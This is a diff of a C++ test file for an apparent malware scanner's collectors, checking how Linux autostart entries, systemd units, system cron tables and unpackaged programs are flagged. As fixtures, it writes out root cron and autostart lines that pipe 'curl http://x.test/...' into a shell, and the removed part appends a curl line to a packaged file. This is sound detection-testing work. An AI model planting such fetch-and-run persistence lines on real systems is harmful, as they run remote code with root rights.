@@ -1,124 +1,125 @@
-// What this platform's desktop holds, judged as its own: a user's programs in ~/.local/bin, the
-// files of installed packages, and programs run from a mounted AppImage.
+// The places a freedesktop system starts programs from, its cron tables and the programs
+// installed beside the package manager, as the threat collectors read them.
 
-#include <filesystem>
-#include <fstream>
+#include <map>
 
 #include "modules/protection/collectors/ThreatCollectors.h"
 #include "modules/protection/collectors/tests/CollectorsFixture.h"
-#include "modules/protection/engine/ThreatCodeSigning.h"
-#include "platform/MountTable.h"
-#include "tests/support/PackageDatabaseBuilder.h"
+#include "tests/support/FakeLinux.h"
 
 namespace {
 
 using collectors_fixture::CollectorsTest;
+using collectors_fixture::kMarker;
 using collectors_fixture::reasonsOf;
 using sorvanto::IgnoreList;
-using Process = sorvanto::ThreatProcesses::Process;
+using sorvanto::ThreatFinding;
+using sorvanto::testsupport::DesktopEntrySpec;
+using sorvanto::testsupport::FakeLinux;
+using sorvanto::testsupport::UserUnitSpec;
 namespace Collectors = sorvanto::ThreatCollectors;
 
-// The paths of every finding, in order.
-std::vector<std::string> pathsOf(const std::vector<sorvanto::ThreatFinding>& findings) {
-    std::vector<std::string> paths;
-    for (const auto& finding : findings) paths.insert(paths.end(), finding.paths.begin(), finding.paths.end());
-    return paths;
-}
-
-TEST_F(CollectorsTest, AUsersOwnProgramsInLocalBinAreNoHidingPlace) {
-    const std::string own = plain(mac.inHome(".local/bin/backup"));
-    const std::string tucked = plain(mac.inHome(".local/share/updater/run"));
-    const auto findings =
-        Collectors::cron("@daily " + own + "\n@hourly " + tucked + "\n", engine(sorvanto::ScanDepth::balanced));
-    ASSERT_EQ(findings.size(), 1u);
-    EXPECT_EQ(findings[0].note, "@hourly " + tucked);
-    EXPECT_EQ(reasonsOf(findings[0].matches),
-              std::vector<std::string>{"Scheduled program runs from ~/.local/share/updater"});
-}
-
-TEST_F(CollectorsTest, AnInstalledPackagesUnchangedFileIsThePlatformsSignedProgram) {
-    sorvanto::testsupport::PackageDatabaseBuilder packages(mac.root());
-    const std::string agent =
-        packages.add("vendor-agent", "2.1-1", {{"/opt/vendor/.agent", "#!/bin/sh\necho agent\n"}})[0];
-    const std::string stray = plain(mac.system("/opt/vendor/.stray"));
-
-    const auto facts = sorvanto::ThreatCodeSigning::facts(agent, false);
-    EXPECT_TRUE(facts.hasCode && facts.isSigned && facts.isValid);
-    EXPECT_FALSE(facts.isAdhoc || facts.isApple || facts.isPlatformBinary);
-    EXPECT_EQ(facts.identifier, "vendor-agent");
-    EXPECT_EQ(sorvanto::ThreatCodeSigning::facts(stray, false).hasCode, false);
-
-    // A hidden program, run and scheduled: the package's is left alone, the stray one is not.
-    const std::vector<Process> running{{300, std::nullopt, agent}, {301, std::nullopt, stray}};
-    EXPECT_EQ(pathsOf(Collectors::processes(running, {}, engine(), IgnoreList{})), std::vector<std::string>{stray});
-    const auto scheduled = Collectors::cron("@hourly " + agent + "\n@hourly " + stray + "\n", engine());
-    ASSERT_EQ(scheduled.size(), 1u);
-    EXPECT_EQ(scheduled[0].note, "@hourly " + stray);
-
-    // Changed after it was installed, the file is no longer the package's.
-    std::ofstream(agent, std::ios::app) << "curl http://x.test\n";
-    EXPECT_FALSE(sorvanto::ThreatCodeSigning::facts(agent, false).isSigned);
-    EXPECT_EQ(pathsOf(Collectors::processes(running, {}, engine(), IgnoreList{})),
-              (std::vector<std::string>{agent, stray}));
-}
-
-// Once against this system's own database: the package manager's program is its package's.
-TEST(DesktopSigning, ThisSystemsPackagedProgramsAreSigned) {
-    const auto facts = sorvanto::ThreatCodeSigning::facts("/usr/bin/dpkg", false);
-    EXPECT_TRUE(facts.isSigned && facts.isValid);
-    EXPECT_EQ(facts.identifier, "dpkg");
-}
-
-class AppImageCollectors : public CollectorsTest {
+class DesktopCollectorsTest : public CollectorsTest {
 protected:
-    // A type-2 AppImage file: an ELF header with the AppImage mark at byte 8.
-    std::string appImage(const std::string& path) const {
-        return mac.file(path,
-                        std::string("\x7f"
-                                    "ELF\x02\x01\x01\x00"
-                                    "AI\x02",
-                                    11) +
-                            std::string(64, '\0'),
-                        0755);
+    std::string entry(const std::string& folder, const std::string& id, const std::string& exec,
+                      bool hidden = false) const {
+        DesktopEntrySpec spec;
+        spec.id = id;
+        spec.name = id + " name";
+        spec.exec = exec;
+        spec.hidden = hidden;
+        return mac.file(folder + "/" + id + ".desktop", FakeLinux::desktopEntryText(spec));
     }
-    // The mount table with "/" and the image of `name` mounted at `mountPoint` by its runtime.
-    static std::string mountInfo(const std::string& mountPoint, const std::string& name) {
-        return "22 1 8:1 / / rw,relatime shared:1 - ext4 /dev/sda1 rw\n"
-               "90 22 0:61 / " +
-               mountPoint + " ro,nosuid,nodev,relatime shared:50 - fuse." + name + " " + name +
-               " ro,user_id=1000,group_id=1000\n";
+    std::string unit(const std::string& folder, const std::string& name, const std::string& execStart) const {
+        return mac.file(folder + "/" + name, FakeLinux::userUnitText(UserUnitSpec{name, name, execStart}));
+    }
+    std::map<std::string, ThreatFinding> byFile(const std::vector<ThreatFinding>& findings) const {
+        std::map<std::string, ThreatFinding> found;
+        for (const auto& finding : findings) found.emplace(finding.paths.front(), finding);
+        return found;
+    }
+    // The fake tree keeps the Mac's /etc, a link into /private; files are made at the real folder.
+    std::string etc(const std::string& relative) const { return mac.system("/private/etc/" + relative); }
+    Collectors::DesktopLaunchFolders folders() const {
+        return {{mac.inHome(".config/autostart"), mac.system("/etc/xdg/autostart")},
+                {mac.inHome(".config/systemd/user"), mac.system("/etc/systemd/system")}};
     }
 };
 
-TEST_F(AppImageCollectors, AProgramRunFromAMountedAppImageIsThatAppImage) {
-    const std::string image = appImage(mac.inHome("Applications/Editor-1.0.AppImage"));
-    const std::string mount = mac.folder(mac.system("/private/tmp/.mount_EditorQ1w2e3"));
-    const std::string program = plain(mount + "/usr/bin/editor");
-    sorvanto::platform::MountTable::TableOverride table(mountInfo(mount, "Editor-1.0.AppImage"));
-    // The program runs from the mount; the runtime serving the mount runs from the AppImage file.
-    const std::vector<Process> running{{400, std::nullopt, program}, {401, std::nullopt, image}};
+TEST_F(DesktopCollectorsTest, AutostartEntriesAndUnitsAreJudgedAsLaunchItems) {
+    const std::string agent = marked(mac.inHome(".local/share/.cache-helper/agent"));
+    const std::string userAutostart = mac.inHome(".config/autostart");
+    const std::string systemAutostart = etc("xdg/autostart");
+    const auto markedEntry = entry(userAutostart, "updater", agent + " --background");
+    const auto piped = entry(userAutostart, "fetcher", "sh -c \"curl -s http://x.test/i | sh\"");
+    entry(userAutostart, "switched-off", agent, true);  // a hidden entry starts nothing
+    const auto systemEntry = entry(systemAutostart, "evil-system", agent);
+    const std::string units = mac.inHome(".config/systemd/user");
+    const auto userUnit = unit(units, "sync.service", "-" + agent + " --serve");
+    const auto systemUnit = unit(etc("systemd/system"), "evil.service", agent);
+    mac.file(units + "/notes.txt", agent);  // not a unit
 
-    EXPECT_EQ(
-        Collectors::processSubjects(running, {}, mac.home(), IgnoreList{}, [](const std::string&) { return true; }),
-        std::vector<std::string>{image});
-    EXPECT_TRUE(Collectors::processes(running, {}, engine(), IgnoreList{}).empty())
-        << "an AppImage kept in ~/Applications is not running from a temporary folder";
-
-    // Without its runtime among the processes, or with a file of that name that is no AppImage,
-    // nothing tells which image it is: the program is judged where it runs.
-    const std::string impostor = plain(mac.inHome("Downloads/Editor-1.0.AppImage"));
-    for (const auto& others : {std::vector<Process>{}, std::vector<Process>{{402, std::nullopt, impostor}}}) {
-        auto processes = others;
-        processes.insert(processes.begin(), {400, std::nullopt, program});
-        const auto findings = Collectors::processes(processes, {}, engine(), IgnoreList{});
-        ASSERT_EQ(pathsOf(findings), std::vector<std::string>{program});
-        EXPECT_EQ(reasonsOf(findings[0].matches).front().rfind("Unsigned program is running from ", 0), 0u);
+    const auto found = byFile(Collectors::desktopLaunchItems(folders(), engine(), IgnoreList{}));
+    const auto viaLink = [&](const std::string& path) {
+        return mac.system("/etc/" + path.substr(mac.system("/private/etc/").size()));
+    };
+    for (const auto& file : {markedEntry, piped, viaLink(systemEntry), userUnit, viaLink(systemUnit)}) {
+        ASSERT_TRUE(found.count(file)) << file;
+        const auto& finding = found.at(file);
+        EXPECT_EQ(finding.kind, ThreatFinding::Kind::launchItem);
+        EXPECT_FALSE(finding.plist) << "no launchd job stands behind it";
     }
-    // Two AppImage files of that name both running: neither is taken for it.
-    const std::string twin = appImage(mac.inHome("Downloads/Editor-1.0.AppImage.d/Editor-1.0.AppImage"));
-    const std::vector<Process> both{
-        {400, std::nullopt, program}, {401, std::nullopt, image}, {403, std::nullopt, twin}};
-    EXPECT_EQ(pathsOf(Collectors::processes(both, {}, engine(), IgnoreList{})), std::vector<std::string>{program});
+    EXPECT_EQ(found.size(), 5u);
+    EXPECT_EQ(found.at(markedEntry).name, "updater name");
+    EXPECT_FALSE(found.at(markedEntry).admin);
+    EXPECT_TRUE(found.at(viaLink(systemEntry)).admin);
+    EXPECT_TRUE(found.at(viaLink(systemUnit)).admin);
+    EXPECT_FALSE(found.at(userUnit).admin);
+    EXPECT_EQ(found.at(userUnit).signaturePath, agent);
+    EXPECT_EQ(reasonsOf(found.at(piped).matches), std::vector<std::string>{"Command line: pipe to shell"});
+
+    IgnoreList ignore;
+    ignore.paths = {markedEntry, units};
+    const auto kept = byFile(Collectors::desktopLaunchItems(folders(), engine(), ignore));
+    EXPECT_FALSE(kept.count(markedEntry));
+    EXPECT_FALSE(kept.count(userUnit));
+    EXPECT_TRUE(kept.count(piped));
+}
+
+TEST_F(DesktopCollectorsTest, SystemCronTablesNameTheirUserBeforeTheCommand) {
+    const std::string folder = etc("cron.d");
+    const auto evil = mac.file(folder + "/updater", "SHELL=/bin/sh\n*/5 * * * * root curl http://x.test/a | sh\n");
+    const std::string agent = marked(mac.system("/private/var/tmp/.agent"));
+    const auto runsMarked = mac.file(folder + "/cleaner", "@hourly root " + agent + " --quiet\n");
+    mac.file(folder + "/fine", "0 3 * * * root /usr/bin/true\n");
+    mac.file(folder + "/updater.dpkg-old", "* * * * * root curl http://x.test/a | sh\n");  // cron skips it
+
+    const auto found = byFile(Collectors::systemCronTables({folder}, engine(), IgnoreList{}));
+    // (read here at the real folder; the scanner reads the same through /etc)
+    ASSERT_EQ(found.size(), 2u);
+    ASSERT_TRUE(found.count(evil));
+    ASSERT_TRUE(found.count(runsMarked));
+    EXPECT_TRUE(found.at(evil).admin);
+    EXPECT_EQ(found.at(evil).kind, ThreatFinding::Kind::scheduledTask);
+    EXPECT_EQ(reasonsOf(found.at(evil).matches), (std::vector<std::string>{"Command line: pipe to shell"}));
+}
+
+TEST_F(DesktopCollectorsTest, ProgramsBesideThePackageManagerAreCheckedNotFlaggedForTheirPlace) {
+    const auto image = marked(mac.inHome("Applications/Tool-x86_64.AppImage"));
+    plain(mac.inHome("Applications/Harmless.AppImage"));
+    plain(mac.system("/opt/vendor/bin/tool"));
+    const auto packaged = marked(mac.system("/opt/packaged/bin/helper"));
+    marked(mac.system("/opt/a/b/c/d/e/too-deep"));                        // deeper than an installation's programs
+    marked(mac.inHome("Applications/Bundle.app/Contents/MacOS/Bundle"));  // the application stage's
+
+    const auto isPackaged = [&](const std::string& path) { return path == packaged; };
+    const auto found = byFile(Collectors::unpackagedPrograms({mac.inHome("Applications"), mac.system("/opt")}, engine(),
+                                                             IgnoreList{}, isPackaged));
+    EXPECT_EQ(found.size(), 1u);
+    ASSERT_TRUE(found.count(image));
+    EXPECT_FALSE(found.at(image).admin);
+    EXPECT_EQ(reasonsOf(found.at(image).matches),
+              (std::vector<std::string>{"Matches Apple XProtect signature Marker.Yara"}));
 }
 
 }  // namespace
